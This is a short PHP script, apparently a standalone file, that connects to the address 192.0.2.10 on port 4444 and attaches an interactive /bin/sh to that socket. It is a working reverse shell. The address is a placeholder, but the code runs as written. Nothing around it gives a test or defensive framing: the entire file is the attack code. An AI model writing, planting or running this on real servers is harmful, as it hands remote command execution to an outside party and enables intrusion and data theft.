<?php
$ip = '192.0.2.10';
$port = 4444;
$sock = fsockopen($ip, $port);
$proc = proc_open('/bin/sh -i', array(0 => $sock, 1 => $sock, 2 => $sock), $pipes);
